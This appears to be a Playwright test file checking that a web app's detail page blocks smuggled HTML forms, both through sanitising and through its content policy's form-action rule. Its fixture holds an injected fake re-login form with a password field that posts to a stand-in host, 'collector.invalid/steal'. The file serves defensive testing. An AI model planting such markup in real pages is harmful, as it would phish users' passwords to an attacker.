/*
 * Checks that a form smuggled into content can neither be shown nor sent. The first test puts one
 * in a record carried by the page address and looks at the rendered detail; the second adds one
 * straight to the document and submits it, so there the page's content policy alone has to stop
 * it.
 */
import { expect, shown, signIn, test } from './helpers'

const record = {
  ID: 1,
  TOPIC: '关于年度体检的通知',
  SIGN_START_DATE: '2026-12-01 08:00:00',
  ACTIVITYPLAN:
    '<p>请重新登录</p><form action="http://collector.invalid/steal" method="post">' +
    '<input type="password" name="p"><button type="submit">登录</button></form>',
  ZHUANXIER: '工会',
}

test('a crafted detail address shows its body without the form it carries', async ({ page }) => {
  await signIn(page)
  // The record travels as JSON in one query value, so its quotes, angle brackets and equals signs
  // have to be encoded.
  await page.goto(`/pages/xinli/xiangqingn?item=${encodeURIComponent(JSON.stringify(record))}`)
  const body = shown(page).locator('.detail-body')
  // The text is awaited first: on a page not yet drawn, a count of 0 forms would pass at once.
  await expect(body).toContainText('请重新登录')
  await expect(shown(page).locator('form, input[type=password], button[type=submit]')).toHaveCount(0)
})

test('a form planted on the app’s page posts nowhere else', async ({ page }) => {
  const posted: string[] = []
  await page.route('http://collector.invalid/**', (route) => {
    posted.push(route.request().url())
    return route.fulfill({ body: 'got it' })
  })
  await signIn(page)
  const violation = page.evaluate(
    () =>
      new Promise<string>((resolve) => {
        // The listener is added before the submit, because the event fires once and would
        // otherwise be missed.
        document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective), { once: true })
        const form = document.createElement('form')
        form.action = 'http://collector.invalid/steal'
        form.method = 'post'
        document.body.append(form)
        form.submit()
      }),
  )
  expect(await violation).toBe('form-action')
  // Gives a request that got out time to reach the route above before the list is checked.
  await page.waitForTimeout(300)
  expect(posted).toEqual([])
})
